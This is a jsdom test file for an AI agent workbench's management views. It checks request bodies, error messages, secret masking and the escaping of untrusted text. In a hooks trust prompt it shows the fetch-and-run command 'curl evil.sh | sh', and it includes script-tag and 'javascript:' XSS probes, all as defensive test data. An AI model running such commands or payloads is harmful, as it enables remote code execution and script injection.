'use strict';
// The workbench's management views under jsdom with a fake /api: each view lists, creates,
// changes and removes through the exact request bodies; failures show the server's text; texts
// of the back end and of packages are shown as text; masked secrets go back unchanged.
const test = require('node:test');
const assert = require('node:assert/strict');
const {plain} = require('./support/page');
const replies = require('./support/page_replies');
const {loadWorkbench} = require('./support/workbench');
const {MCP_WEB_CONFIG, PORTAL, handlers, openView, click, confirm, fill, field} =
    require('./support/workbench_manage');


// view, steps, the command, its expected request (without "cmd"); session: open s1 first; extra
// handlers of the server.
const CASES = [
  ['workspaces', [click('[data-role="ws-new"]'), fill(field('name'), ' 新空间 '), click('[data-role="ws-create"]')],
   'create_workspace', {name: '新空间'}],
  ['workspaces', [click('[data-role="ws-add-local"]'), click('[data-role="ws-pick"]'), click('[data-role="ws-add"]')],
   'add_local_workspace', {path: '/home/u/new'}],
  ['workspaces', [click('[data-key="w2"] [data-role="ws-select"]')], 'select_workspace', {id: 'w2'}],
  ['workspaces', [click('[data-key="w2"] [data-role="ws-open"]')], 'open_workspace_folder', {id: 'w2'}],
  ['workspaces', [confirm('[data-key="w2"] [data-role="ws-remove"]')], 'remove_workspace', {id: 'w2'}],
  ['workspaces', [click('[data-key="src"] [data-role="dir-open"]')], 'list_workspace_dir',
   {workspace_id: 'default', path: 'src'}],
  ['workspaces', [click('[data-key="a.txt"] [data-role="file-preview"]')], 'read_workspace_file',
   {workspace_id: 'default', path: 'a.txt', mode: 'text'}],
  ['workspaces', [click('[data-key="a.txt"] [data-role="file-reveal"]')], 'reveal_workspace_path',
   {workspace_id: 'default', path: 'a.txt'}],
  ['skills', [click('[data-key="user/pdf"] [data-role="skill-toggle"]')], 'set_skill_enabled',
   {source: 'user', name: 'pdf', enabled: false}],
  ['skills', [confirm('[data-key="user/pdf"] [data-role="skill-delete"]')], 'delete_skill', {source: 'user', name: 'pdf'}],
  ['skills', [click('[data-role="skills-enable-all"]')], 'enable_all_workspace_skills', {session_id: 's1'}, true],
  ['skills', [click('[data-role="skills-reload"]')], 'reload_skills', {}],
  ['commands', [click('[data-role="command-new"]'), fill(field('name'), 'fix'), fill(field('description'), '修复'),
                fill(field('skills'), 'pdf, git'), fill(field('body'), '修复 $ARGUMENTS'), click('[data-role="command-save"]')],
   'commands_save', {name: 'fix', description: '修复', skills: ['pdf', 'git'], disable_noninteractive: false,
                     body: '修复 $ARGUMENTS'}],
  ['commands', [click('[data-key="review"] [data-role="command-edit"]'), click('[data-role="command-save"]')],
   'commands_save', {name: 'review', description: '审阅', argument_hint: '<文件>', skills: ['pdf'],
                     disable_noninteractive: true, body: '审阅 $ARGUMENTS'}],
  ['commands', [click('[data-key="review"] [data-role="command-toggle"]')], 'commands_toggle',
   {path: '/cfg/commands/review.md', enabled: false}],
  ['commands', [confirm('[data-key="review"] [data-role="command-delete"]')], 'commands_delete', {name: 'review'}],
  ['hooks', [click('[data-block="hooks-user"] [data-role="hook-row-add"]'),
             fill('[data-block="hooks-user"] .sv-hook-row:last-child [data-field="command"]', 'notify.sh'),
             fill('[data-block="hooks-user"] .sv-hook-row:last-child [data-field="timeoutMs"]', '500'),
        fill('[data-block="hooks-user"] .sv-hook-row:last-child [data-field="type"]', 'process'),
        fill('[data-block="hooks-user"] .sv-hook-row:last-child [data-field="args"]', '["--to", "My Docs"]'),
             click('[data-block="hooks-user"] [data-role="hooks-save"]'),
             click('[data-block="hooks-user"] [data-role="hooks-save-confirm"]')],
   'hooks_save', {timeout_ms: 60000, hooks: [
     {event: 'Stop', matcher: '', type: 'command', command: 'echo hi', args: []},
     {event: 'PreToolUse', matcher: '', type: 'process', command: 'notify.sh', args: ['--to', 'My Docs'], timeoutMs: 500}]}],
  // The trust names the rows shown by their digest.
  ['hooks', [click('[data-role="hooks-trust"]')], 'hooks_ws_trust',
   {ws_root: '/home/u/proj', trust: true, digest: '5d41402abc4b2a76b9719d911017c592f0b6b4c3a9b1d3b8f9e2d5c1a0b7e6d4'}],
  ['connectors', [click('[data-key="fs"] [data-role="mcp-disconnect"]')], 'mcp_disconnect', {name: 'fs'}],
  ['connectors', [click('[data-key="fs"] [data-role="mcp-toggle"]')], 'set_mcp_enabled', {name: 'fs', enabled: false}],
  ['connectors', [confirm('[data-key="fs"] [data-role="mcp-remove"]')], 'remove_mcp_server', {name: 'fs'}],
  ['connectors', [click('[data-role="mcp-new"]'), fill(field('name'), 'files'),
                  fill(field('config'), '{"type":"stdio","command":"mcp-fs","args":["/tmp"]}'), click('[data-role="mcp-save"]'),
                  click('[data-role="mcp-save-confirm"]')],
   'add_mcp_server', {name: 'files', config: {type: 'stdio', command: 'mcp-fs', args: ['/tmp']}}],
  ['connectors', [click('[data-key="web"] [data-role="mcp-edit"]'), click('[data-role="mcp-test"]'),
                  click('[data-role="mcp-test-confirm"]')], 'test_mcp_server',
   {name: 'web', config: MCP_WEB_CONFIG}],
  ['connectors', [click('[data-key="web"] [data-role="mcp-login"]')], 'mcp_auth_start', {name: 'web'}],
  ['connectors', [click('[data-key="/home/u/proj"] [data-role="mcp-ws-trust-all"]'),
                  click('[data-role="mcp-ws-trust-all-confirm"]')], 'ws_mcp_trust',
   {ws_root: '/home/u/proj', digests: ['d1'], trust: true}],
  ['connectors', [click('[data-key="/home/u/proj#git"] [data-role="mcp-ws-trust"]')], 'ws_mcp_trust',
   {ws_root: '/home/u/proj', digests: ['d2'], trust: false}],
  ['market', [click('[data-key="skill/pdf-tools"] [data-role="entry-install"]'), click('[data-role="entry-install-confirm"]')],
   'install_market_entry',
   {market: 'zel-official', entry_type: 'skill', name: 'pdf-tools', inputs: {}}],
  ['market', [confirm('[data-key="connector/notion"] [data-role="entry-uninstall"]')], 'uninstall_market_entry',
   {entry_type: 'connector', name: 'notion'}],
  ['market', [click('[data-key="skill/pdf-tools"] [data-role="entry-hide"]')], 'set_market_entry_hidden',
   {entry_type: 'skill', name: 'pdf-tools', hide: true}],
  ['market', [click('[data-key="skill/old"] [data-role="entry-unhide"]')], 'set_market_entry_hidden',
   {entry_type: 'skill', name: 'old', hide: false}],
  ['market', [click('[data-role="source-new"]'), fill(field('id'), 'loop2'), fill(field('url'), 'http://127.0.0.1:9/m.json'),
              click('[data-role="source-add"]')],
   'add_market_source', {id: 'loop2', url: 'http://127.0.0.1:9/m.json'}],
  ['market', [confirm('[data-key="loop"] [data-role="source-remove"]')], 'remove_market_source', {id: 'loop'}],
  ['market', [click('[data-role="market-refresh"]')], 'list_market_entries', {refresh: true}],
  ['plugins', [click('[data-key="/home/u/proj#wp"] [data-role="plugin-ws-trust"]')], 'ws_plugin_trust',
   {ws_root: '/home/u/proj', digests: ['p9'], trust: true}],
  ['plugins', [click('[data-key="pk"] [data-role="plugin-toggle"]')], 'set_market_plugin_enabled',
   {name: 'pk', enabled: false}],
  ['plugins', [click('[data-role="plugin-pick"]'), click('[data-role="plugin-preview"]'), click('[data-role="plugin-apply"]')],
   'import_plugin_apply', {path: '/tmp/p.zip', inputs: {}}],
  ['plugins', [click('[data-role="expert-pick"]'), click('[data-role="expert-preview"]'), click('[data-role="expert-apply"]')],
   'import_expert_apply', {path: '/tmp/e.zip', inputs: {}}],
  ['experts', [click('[data-role="expert-new"]'), fill(field('id'), ' writer '), fill(field('name'), '写手'),
               fill(field('prompt'), '你是写手'), fill(field('welcome_prompts'), '写一首诗\n写一封信'),
               click('[data-role="expert-save"]')],
   'save_expert', {profile: {id: 'writer', name: '写手', avatar: '', description: '', author: '', version: '',
                             prompt: '你是写手', tags: [], skills: [], connectors: [], plugins: [],
                             welcome_prompts: ['写一首诗', '写一封信']}}],
  // What the form does not show (the tool selection) is kept; the listing's "market" is not sent.
  ['experts', [click('[data-key="analyst"] [data-role="expert-edit"]'), fill(field('name'), '资深分析师'),
               click('[data-role="expert-save"]')],
   'save_expert', {profile: {id: 'analyst', name: '资深分析师', description: '数据分析', prompt: '你是分析师',
                             skills: ['pdf'], tools: {mode: 'deny', names: ['shell']}, avatar: '', author: '',
                             version: '', tags: [], connectors: [], plugins: [], welcome_prompts: []}}],
  ['experts', [click('[data-key="analyst"] [data-role="expert-duplicate"]')], 'duplicate_expert', {id: 'analyst'}],
  ['experts', [click('[data-key="analyst"] [data-role="expert-readiness"]')], 'expert_readiness', {id: 'analyst'}],
  ['experts', [click('[data-key="analyst"] [data-role="expert-export"]')], 'export_expert', {id: 'analyst'}],
  ['experts', [confirm('[data-key="analyst"] [data-role="expert-remove"]')], 'remove_expert', {id: 'analyst'}],
  ['experts', [click('[data-role="expert-import-open"]'),
               fill(field('bundle'), '{"format":"zel-expert-bundle/1","type":"expert","profile":{}}'),
               click('[data-role="expert-import"]')],
   'import_expert', {bundle: {format: 'zel-expert-bundle/1', type: 'expert', profile: {}}, overwrite: false}],
  ['experts', [click('[data-key="analyst"] [data-role="expert-use"]')], 'set_session_persona',
   {session_id: 's1', persona: 'expert@user:analyst'}, true],
  ['teams', [click('[data-key="squad"] [data-role="team-use"]')], 'set_session_persona',
   {session_id: 's1', persona: 'team@user:squad'}, true],
  ['experts', [click('[data-key="analyst"] [data-role="expert-start"]')], 'create_session',
   {id: /^s-/, persona: 'expert@user:analyst'}],
  ['teams', [click('[data-key="squad"] [data-role="team-start"]')], 'create_session',
   {id: /^s-/, persona: 'team@user:squad'}],
  ['teams', [click('[data-key="squad"] [data-role="team-open"]')], 'get_team', {id: 'squad'}],
  ['teams', [click('[data-key="squad"] [data-role="team-duplicate"]')], 'duplicate_team', {id: 'squad'}],
  ['teams', [click('[data-key="squad"] [data-role="team-readiness"]')], 'team_readiness', {id: 'squad'}],
  ['teams', [click('[data-key="squad"] [data-role="team-export"]')], 'export_team', {id: 'squad'}],
  ['teams', [confirm('[data-key="squad"] [data-role="team-remove"]')], 'remove_team', {id: 'squad'}],
  ['agents', [click('[data-role="agent-new"]'), fill(field('name'), 'tester'), fill(field('title'), '测试员'),
              fill(field('mode'), 'allow'), fill(field('names'), 'read_file, grep'), click('[data-role="agent-save"]')],
   'save_agent', {spec: {name: 'tester', title: '测试员', description: '', tools: {mode: 'allow', names: ['read_file', 'grep']},
                         system_prompt: '', mcp_groups: [], enabled: true, task_grant: false}}],
  // The recorded sub-agent goes back as listed, switched off.
  ['agents', [click('[data-key="custom/reviewer"] [data-role="agent-toggle"]')], 'save_agent',
   {spec: {name: 'reviewer', title: '审阅', description: '', tools: {mode: 'all'}, system_prompt: 's', enabled: false,
           mcp_groups: ['fs'], task_grant: true}}],
  ['agents', [confirm('[data-key="custom/reviewer"] [data-role="agent-delete"]')], 'delete_agent', {name: 'reviewer'}],
  ['agents',
   [async (p) => assert.equal(p.panel.querySelector('[data-key="t1"] .sv-provider-name').textContent, '查资料')],
   'list_active_subtasks', {session_id: 's1'}, true],
  ['memory', [fill('[data-role="memory-enabled"]', true),
              async (p) => {
                p.panel.querySelector('[data-role="memory-enabled"]').dispatchEvent(new p.win.Event('change'));
                await p.settle();
              }],
   'set_memory_config', {enabled: true}],
  ['memory', [click('[data-key="p1"] [data-role="memory-index"]')], 'read_memory_entry',
   {project_key: 'p1', entry_id: '__index__'}],
  ['memory', [click('[data-key="p1"] [data-role="memory-project"]'), click('[data-key="e1"] [data-role="memory-read"]')],
   'read_memory_entry', {project_key: 'p1', entry_id: 'e1'}],
  ['memory', [click('[data-key="p1"] [data-role="memory-project"]'), click('[data-key="e1"] [data-role="memory-read"]'),
              click('[data-role="memory-open-with"]')],
   'open_memory_with', {project_key: 'p1', entry_id: 'e1', app_id: 'code'}],
  ['account', [fill(field('username'), ' u1 '), fill(field('password'), 'pw1'), click('[data-role="account-login"]')], 'login',
   {username: 'u1', password: 'pw1'}, false, PORTAL],
  ['account', [fill(field('username'), 'u2'), fill(field('password'), 'pw2'), fill(field('nickname'), '小二'),
               click('[data-role="account-register"]')],
   'register', {username: 'u2', password: 'pw2', nickname: '小二'}, false, PORTAL]
];

test('each management view sends the exact request for each action', async () => {
  for (const [view, steps, cmd, expected, session, extra] of CASES) {
    const p = await openView(view, extra, {session});
    const before = p.server.commands(cmd).length;
    for (const step of steps) await step(p);
    const sent = p.server.commands(cmd);
    assert.ok(
        sent.length > before || (cmd === 'list_active_subtasks' && sent.length),
        `${view}: ${cmd} was not sent`);
    const got = plain(sent[sent.length - 1].params);
    const want = Object.assign({cmd}, expected);
    for (const k of Object.keys(want)) {
      if (want[k] instanceof RegExp) {
        assert.match(got[k], want[k], `${view}: ${cmd}.${k}`);
        want[k] = got[k];
      }
    }
    assert.deepEqual(got, want, `${view}: ${cmd}`);
    assert.equal(
        p.panel.querySelector('[data-role="manage-msg"]').classList.contains('sv-bad'), false,
        `${view}: ${cmd} showed a failure`);
  }
});

test('a failed request shows the server\'s own text in its view', async () => {
  const refuse = (message) => () => {
    throw {code: 'bad_request', message};
  };
  const cases = [
    [
      'workspaces', {remove_workspace: refuse('内置默认空间不能移除')},
      [confirm('[data-key="w2"] [data-role="ws-remove"]')], '内置默认空间不能移除'
    ],
    ['skills', {list_skill_details: refuse('技能功能未就绪，请重启应用')}, [], '技能功能未就绪，请重启应用'],
    [
      'connectors', {mcp_auth_start: refuse('对方服务未开放自动注册，请在配置中填写 oauth.client_id')},
      [click('[data-key="web"] [data-role="mcp-login"]')],
      '对方服务未开放自动注册，请在配置中填写 oauth.client_id'
    ],
    [
      'market',
      {install_market_entry: refuse('市场「zel-official」已没有条目「pdf-tools」，可能已下架，请刷新目录')},
      [click('[data-key="skill/pdf-tools"] [data-role="entry-install"]'), click('[data-role="entry-install-confirm"]')],
      '市场「zel-official」已没有条目「pdf-tools」，可能已下架，请刷新目录'
    ],
    [
      'experts', {save_expert: refuse('人设提示词不能为空')},
      [click('[data-role="expert-new"]'), fill(field('id'), 'w'), click('[data-role="expert-save"]')],
      '人设提示词不能为空'
    ],
    [
      'memory', {set_memory_config: refuse('数据目录未启用，记忆功能不可用')}, [async (p) => {
        const box = p.panel.querySelector('[data-role="memory-enabled"]');
        box.checked = true;
        box.dispatchEvent(new p.win.Event('change'));
        await p.settle();
        assert.equal(box.checked, false);  // the switch goes back
      }],
      '数据目录未启用，记忆功能不可用'
    ],
    [
      'account', Object.assign({}, PORTAL, {login: replies.answer('login#refused')}),
      [fill(field('username'), 'u'), click('[data-role="account-login"]')], '用户名或密码错误'
    ]
  ];
  for (const [view, extra, steps, text] of cases) {
    const p = await openView(view, extra);
    for (const step of steps) await step(p);
    const msg = p.panel.querySelector('[data-role="manage-msg"]');
    assert.equal(msg.textContent, text, view);
    assert.ok(msg.classList.contains('sv-bad'), view);
    // A refused sign-in in the account view stays there.
    assert.equal(p.doc.querySelector('.sv-login').hidden, true, view);
  }
});

test('texts of sources and packages are shown as text; Markdown only sanitised', async () => {
  const p = await openView('market');
  const row = p.panel.querySelector('[data-key="skill/pdf-tools"]');
  assert.equal(row.querySelector('.sv-provider-url').textContent, '<script>alert(1)</script>');
  row.querySelector('[data-role="entry-detail"]').click();
  await p.settle();
  assert.equal(
      p.panel.querySelector('[data-detail="skill/pdf-tools"] .sv-md').textContent,
      '<script>alert(1)</script>');
  assert.equal(p.panel.querySelectorAll('script').length, 0);
  // A source that could not be read says so.
  assert.equal(p.panel.querySelector('[data-key="loop"] .sv-badge').textContent, '获取失败');

  const m = await openView('memory');
  await click('[data-key="p1"] [data-role="memory-project"]')(m);
  await click('[data-key="e1"] [data-role="memory-read"]')(m);
  const entry = m.panel.querySelector('[data-role="memory-entry"] .sv-md');
  assert.equal(entry.querySelector('h1').textContent, '偏好');
  assert.equal(entry.querySelectorAll('img').length, 0);
  assert.ok(entry.textContent.includes('喜欢简洁'));
  // An icon that is not an image address is not used.
  assert.equal(m.panel.querySelectorAll('[data-role="memory-open-with"] img').length, 0);

  // A file's preview is its text, markup and all.
  const w = await openView('workspaces');
  await click('[data-key="a.txt"] [data-role="file-preview"]')(w);
  assert.equal(w.panel.querySelector('[data-role="file-text"]').textContent, 'hello <b>x</b>');
  assert.equal(w.panel.querySelectorAll('[data-role="file-text"] b').length, 0);

  const h = await openView('hooks');
  // The trust prompt shows the command before the user trusts it.
  assert.equal(
      h.panel.querySelector('[data-trust="/home/u/proj"] pre').textContent,
      '工具调用前 PreToolUse（shell）：curl evil.sh | sh');
});

test('masked secrets stay masked on screen and go back unchanged', async () => {
  const p = await openView('connectors');
  await click('[data-key="web"] [data-role="mcp-edit"]')(p);
  assert.ok(p.panel.querySelector(field('config')).value.includes('"Authorization": "••••"'));
  await click('[data-role="mcp-save"]')(p);
  await click('[data-role="mcp-save-confirm"]')(p);
  assert.deepEqual(
      plain(p.server.commands('update_mcp_server')[0].params),
      {cmd: 'update_mcp_server', name: 'web', config: MCP_WEB_CONFIG});

  const q = await openView('plugins');
  await click('[data-key="pk"] [data-role="plugin-config"]')(q);
  const token = q.panel.querySelector(field('token'));
  assert.equal(token.type, 'password');
  assert.equal(token.value, '******');
  await fill(field('region'), 'eu')(q);
  await click('[data-role="plugin-config-save"]')(q);
  assert.deepEqual(
      plain(q.server.commands('set_plugin_config')[0].params),
      {cmd: 'set_plugin_config', name: 'pk', values: {token: '******', region: 'eu'}});
});

test('log-ins open the address in the browser, only for web addresses', async () => {
  const p = await openView('connectors');
  await click('[data-key="web"] [data-role="mcp-login"]')(p);
  assert.deepEqual(p.opened.map((o) => o.url), ['https://auth.example/authorize?x=1']);
  assert.equal(p.opened[0].features, 'noopener,noreferrer');
  // The connector's state follows the published status events.
  const lists = p.server.commands('list_mcp_servers').length;
  p.server.publish({
    session_id: '',
    topic: 'mcp',
    event: {
      seq: 0,
      kind: 'mcp_status_changed',
      name: 'web',
      status: 'connected',
      error: null,
      tools_count: 2,
      warnings: []
    }
  });
  await p.settle();
  assert.equal(p.server.commands('list_mcp_servers').length, lists + 1);
  await fill(field('code'), ' abc#123 ')(p);
  await click('[data-role="mcp-auth-callback"]')(p);
  assert.deepEqual(
      plain(p.server.commands('mcp_auth_callback')[0].params),
      {cmd: 'mcp_auth_callback', name: 'web', code: 'abc#123'});

  const q = await openView('market', {
    install_market_entry: () => ({
      ok: true,
      type: 'connector',
      name: 'pdf-tools',
      auth_pending: true,
      authorization_url: 'javascript:alert(1)'
    })
  });
  await click('[data-key="skill/pdf-tools"] [data-role="entry-install"]')(q);
  await click('[data-role="entry-install-confirm"]')(q);
  assert.deepEqual(q.opened, []);
});

test('an install shows its progress on the entry until the server answers', async () => {
  let answer = null;
  const p = await openView('market', {
    install_market_entry: () => new Promise((resolve) => {
      answer = resolve;
    })
  });
  await click('[data-key="skill/pdf-tools"] [data-role="entry-install"]')(p);
  await click('[data-role="entry-install-confirm"]')(p);
  const badges =
      () => [...p.panel.querySelectorAll('[data-key="skill/pdf-tools"] .sv-badge')].map((b) => b.textContent);
  assert.ok(badges().includes('安装中…'));
  answer({ok: true, type: 'skill', name: 'pdf-tools', version: '1.0.0', market: 'zel-official'});
  await p.settle();
  assert.ok(!badges().includes('安装中…'));
  assert.equal(p.panel.querySelector('[data-role="manage-msg"]').textContent, '已安装「PDF 工具」');
});

test('an exported bundle is saved as a file named by its id', async () => {
  const p = await openView('experts');
  await click('[data-key="analyst"] [data-role="expert-export"]')(p);
  const q = await openView('teams');
  await click('[data-key="squad"] [data-role="team-export"]')(q);
  assert.deepEqual(p.downloads.concat(q.downloads), ['analyst.expert.json', 'squad.team.json']);
});

test('inside the window a log-in page opens through the shell', async () => {
  const opened = [];
  const commands = handlers();
  const p = await loadWorkbench({
    bridge: {
      agent: ({payload}) => {
        const req = JSON.parse(payload);
        return JSON.stringify({ok: true, data: commands[req.cmd] ? commands[req.cmd](req) : null});
      },
      open_external: ({url}) => {
        opened.push(url);
        return null;
      }
    }
  });
  const q = p.doc.querySelector('[data-manage="connectors"]');
  p.doc.querySelector('.activitybar [data-view="connectors"]').click();
  await p.settle();
  q.querySelector('[data-key="web"] [data-role="mcp-login"]').click();
  await p.settle();
  assert.deepEqual(opened, ['https://auth.example/authorize?x=1']);
});

// The application's own answers to one bundle imported twice: refused as a duplicate, then
// overwritten.
test('an import of an existing expert asks before it overwrites', async () => {
  const bundle = replies.request('import_expert#duplicate').bundle;
  const p = await openView('experts', {
    import_expert: ({overwrite}) => replies.data(overwrite ? 'import_expert' : 'import_expert#duplicate')
  });
  await click('[data-role="expert-import-open"]')(p);
  await fill(field('bundle'), JSON.stringify(bundle))(p);
  await click('[data-role="expert-import"]')(p);
  assert.match(p.panel.textContent, /已存在「analyst」，要覆盖它吗？/);
  assert.doesNotMatch(p.panel.textContent, /DUPLICATE|bad request/);
  await click('[data-role="expert-import-overwrite"]')(p);
  assert.deepEqual(p.server.commands('import_expert').map((c) => c.params.overwrite), [false, true]);
  assert.deepEqual(p.server.commands('import_expert')[0].params.bundle, bundle);
  assert.equal(p.panel.querySelector('[data-role="manage-msg"]').textContent, '已导入「analyst」');
});

test('views named in setting-hide are not drawn; inside the window they open from the settings', async () => {
  const p = await loadWorkbench({bare: true, server: handlers()});
  const host = p.doc.createElement('div');
  p.doc.body.appendChild(host);
  p.win.SvApp.mount(
      host, {server: '', token: '', settingHide: ['market', 'memory', 'context'], standalone: false});
  await p.settle();
  const views =
      [...host.querySelectorAll('[data-slot="manage"] [data-view]')].map((b) => b.getAttribute('data-view'));
  assert.deepEqual(views, [
    'workspaces', 'skills', 'commands', 'hooks', 'connectors', 'plugins', 'experts', 'teams', 'agents',
    'account'
  ]);
  assert.equal(host.querySelector('[data-manage="market"]'), null);
  assert.equal(host.querySelector('[data-role="context"]'), null);
  host.querySelector('.sv-settings > .sv-manage-nav [data-goto="skills"]').click();
  await p.settle();
  assert.equal(host.querySelector('[data-manage="skills"]').hidden, false);
  assert.equal(host.querySelector('.sv-chat').hidden, true);
  assert.equal(p.server.commands('list_skill_details').length, 1);
});

test('the composer offers the slash menu and @ file mentions; the context bar compacts', async () => {
  // The session as the application lists it once turns have ended in it.
  const p = await openView('workspaces', {list_sessions: replies.answer('list_sessions#after_turns')}, {session: true});
  p.doc.querySelector('.activitybar [data-view="chat"]').click();
  const text = p.doc.querySelector('[data-role="text"]');
  const type = async (value) => {
    text.value = value;
    text.setSelectionRange(value.length, value.length);
    text.dispatchEvent(new p.win.Event('input'));
    await p.settle();
  };
  const key = (k) =>
      text.dispatchEvent(new p.win.KeyboardEvent('keydown', {key: k, bubbles: true, cancelable: true}));
  await type('/re');
  assert.deepEqual(plain(p.server.commands('list_slash')[0].params), {cmd: 'list_slash', session_id: 's1'});
  const menu = p.doc.querySelector('[data-role="composer-menu"]');
  assert.deepEqual([...menu.querySelectorAll('.sv-menu-label')].map((n) => n.textContent), ['/review']);
  key('Enter');
  await p.settle();
  assert.equal(text.value, '/review ');
  assert.equal(p.server.streams.length, 0);  // Enter picked, it did not send

  await type('看看 @ab');
  assert.deepEqual(
      plain(p.server.commands('search_workspace_files')[0].params),
      {cmd: 'search_workspace_files', query: 'ab', limit: 20, session_id: 's1'});
  key('Tab');
  await p.settle();
  assert.equal(text.value, '看看 @docs/abc.md ');

  assert.deepEqual(
      plain(p.server.commands('get_context_usage')[0].params), {cmd: 'get_context_usage', session_id: 's1'});
  assert.equal(p.doc.querySelector('.sv-context-usage').textContent, '上下文 1%（1200 / 120000）');
  p.doc.querySelector('[data-role="compact"]').click();
  await p.settle();
  assert.deepEqual(plain(p.server.commands('compact')[0].params), {cmd: 'compact', session_id: 's1'});
});

test(
    'an install asks for the values its entry declares and sends them under the server\'s keys', async () => {
      const entry = (type, name, payload) => ({
        type,
        name,
        version: '1',
        display_name: name,
        description: '',
        market: 'loop',
        state: 'not_installed',
        payload
      });
      const entries = [
        entry('connector', 'notes', {
          transport: {type: 'http', url: 'https://n.example/mcp'},
          auth_inputs: [{key: 'Authorization', label: '令牌', prefix: 'Bearer ', required: true}]
        }),
        entry('plugin', 'kit', {
          user_config: [
            {key: 'region', label: '区域', default: 'cn'}, {key: 'token', title: 'Token', sensitive: true}
          ],
          components: {
            mcp: [{name: 'db', type: 'http', endpoint: 'https://d.example', auth_inputs: [{key: 'X-Key'}]}]
          }
        }),
        entry(
            'expert', 'writer',
            {mcp: [{name: 'web', kind: 'http', endpoint: '', auth_inputs: [{key: 'X-Token'}]}]}),
        entry('skill', 'plain', {files: ['SKILL.md']})
      ];
      const cases = [
        ['connector/notes', {Authorization: 'abc'}, {Authorization: 'password'}],
        [
          'plugin/kit', {region: 'eu', token: 't', 'db:X-Key': 'k'},
          {region: 'text', token: 'password', 'db:X-Key': 'password'}
        ],
        ['expert/writer', {'web:X-Token': 'w'}, {'web:X-Token': 'password'}]
      ];
      for (const [key, values, types] of cases) {
        const p = await openView(
            'market',
            {list_market_entries: () => ({markets: [{id: 'loop', origin: 'remote'}], entries, hidden: []})});
        await click(`[data-key="${key}"] [data-role="entry-install"]`)(p);
        assert.equal(p.server.commands('install_market_entry').length, 0, key);
        for (const k of Object.keys(types))
          assert.equal(p.panel.querySelector(field(k)).type, types[k], `${key}: ${k}`);
        if (key === 'plugin/kit') assert.equal(p.panel.querySelector(field('region')).value, 'cn');
        for (const k of Object.keys(values)) await fill(field(k), values[k])(p);
        await click('[data-role="entry-install-confirm"]')(p);
        const [type, name] = key.split('/');
        assert.deepEqual(
            plain(p.server.commands('install_market_entry')[0].params),
            {cmd: 'install_market_entry', market: 'loop', entry_type: type, name, inputs: values}, key);
      }
      // An entry that declares nothing is asked for too, and installs on the step's 安装.
      const q = await openView('market', {list_market_entries: () => ({markets: [], entries, hidden: []})});
      await click('[data-key="skill/plain"] [data-role="entry-install"]')(q);
      assert.equal(q.server.commands('install_market_entry').length, 0);
      await click('[data-role="entry-install-confirm"]')(q);
      assert.deepEqual(plain(q.server.commands('install_market_entry')[0].params).inputs, {});
    });

test('a late answer does not bring back an older file tree or workspace list', async () => {
  const late = [];
  const hold = (answer) => new Promise((resolve) => late.push(() => resolve(answer)));
  const files = (name) => ({entries: [{name, path: name, type: 'file', is_symlink: false}]});
  const p = await openView('workspaces', {
    // The first listings of the view are held back until the test lets them go.
    list_workspaces: () => hold({
      workspaces: [{id: 'default', name: '默认空间', path: '/d', kind: 'managed'}],
      current: {id: 'default'}
    }),
    list_workspace_dir: ({workspace_id}) =>
        workspace_id === 'default' ? hold(files('old.txt')) : files('new.txt'),
    add_local_workspace: () => ({
      workspaces: [
        {id: 'default', name: '默认空间', path: '/d', kind: 'managed'},
        {id: 'w3', name: 'new', path: '/home/u/new', kind: 'local'}
      ],
      current: {id: 'default'}
    })
  });
  await click('[data-role="ws-add-local"]')(p);
  await fill(field('path'), '/home/u/new')(p);
  await click('[data-role="ws-add"]')(p);
  late.shift()();  // the view's own first listing, older than the one the addition answered
  await p.settle();
  await click('[data-key="w3"] [data-role="ws-browse"]')(p);
  while (late.length) late.shift()();  // the default workspace's tree, asked for before w3's
  await p.settle();
  assert.ok(p.panel.querySelector('[data-key="w3"]'), 'the added workspace is still listed');
  assert.deepEqual(
      [...p.panel.querySelectorAll('.sv-mtree .sv-mrow')].map((r) => r.getAttribute('data-key')),
      ['new.txt']);
});

// The application's own list of skills: the built-in ones offer their switch and no 删除 (they
// come back at the next start); a skill of the user's own offers both.
test('a built-in skill is switched off, not deleted', async () => {
  const listed = replies.data('list_skill_details');
  listed.skills.push({...listed.skills[0], name: 'mine', description: '我的技能', path: '/home/u/agent/data/skills/mine'});
  const p = await openView('skills', {list_skill_details: () => listed});
  for (const name of ['create-skill', 'create-expert', 'create-team']) {
    const row = p.panel.querySelector('[data-key="user/' + name + '"]');
    assert.ok(row, name);
    assert.ok(row.querySelector('[data-role="skill-toggle"]'), name);
    assert.equal(row.querySelector('[data-role="skill-delete"]'), null, name);
  }
  const mine = p.panel.querySelector('[data-key="user/mine"]');
  assert.ok(mine.querySelector('[data-role="skill-toggle"]') && mine.querySelector('[data-role="skill-delete"]'));
});

// 添加来源 with 标识 left empty says so and the rule in words, and sends nothing.
test('a market source with an empty id is refused in the form with the rule in words', async () => {
  const p = await openView('market');
  await click('[data-role="source-new"]')(p);
  await fill(field('url'), 'https://example.com/m.json')(p);
  await click('[data-role="source-add"]')(p);
  assert.equal(p.server.commands('add_market_source').length, 0);
  const msg = p.panel.querySelector('[data-role="manage-msg"]');
  assert.equal(msg.textContent, '请填写「标识」：以小写字母或数字开头，只用小写字母、数字、点、下划线和短横，最多 128 个字符');
  assert.ok(msg.classList.contains('sv-bad'));
  assert.doesNotMatch(msg.textContent, /\^|\[a-z/);
});

// 预览 with no path says so in the form and sends nothing; a second 选择文件… while the dialog is
// open opens no second one, and once it is answered the next press opens one again.
test('a package import checks its path first and opens one dialog at a time', async () => {
  let answer = null;
  const p = await openView('plugins', {
    pick_plugin_package: () => new Promise((resolve) => { answer = resolve; })
  });
  await click('[data-role="plugin-preview"]')(p);
  assert.equal(p.server.commands('import_plugin_preview').length, 0);
  assert.equal(p.panel.querySelector('[data-role="manage-msg"]').textContent, '请先填写或选择插件包文件的路径');
  await click('[data-role="plugin-pick"]')(p);
  await click('[data-role="plugin-pick"]')(p);
  assert.equal(p.server.commands('pick_plugin_package').length, 1);
  answer({picked: null});
  await p.settle();
  await click('[data-role="plugin-pick"]')(p);
  assert.equal(p.server.commands('pick_plugin_package').length, 2);
});

// 查看 of a team, answered as the application answers get_team: the leader and the members are
// drawn, no JSON.
test('a team opened shows its leader and members, not its JSON', async () => {
  const p = await openView('teams', {list_teams: replies.answer('list_teams#one'), get_team: replies.answer('get_team')});
  await click('[data-key="reviewers"] [data-role="team-open"]')(p);
  const shown = p.panel.querySelector('[data-role="team-detail"]').textContent;
  assert.equal(shown, '评审组 — 代码评审小组\n主理人：组长 · 统筹评审\n成员（2）：\n· 审阅员 · 逐行审阅\n· 分析师 · 看数据（专家「分析师」）');
  assert.doesNotMatch(shown, /[{}"]/);
});

// A hook row's negative time-out is said in the form, naming the row, and nothing is saved.
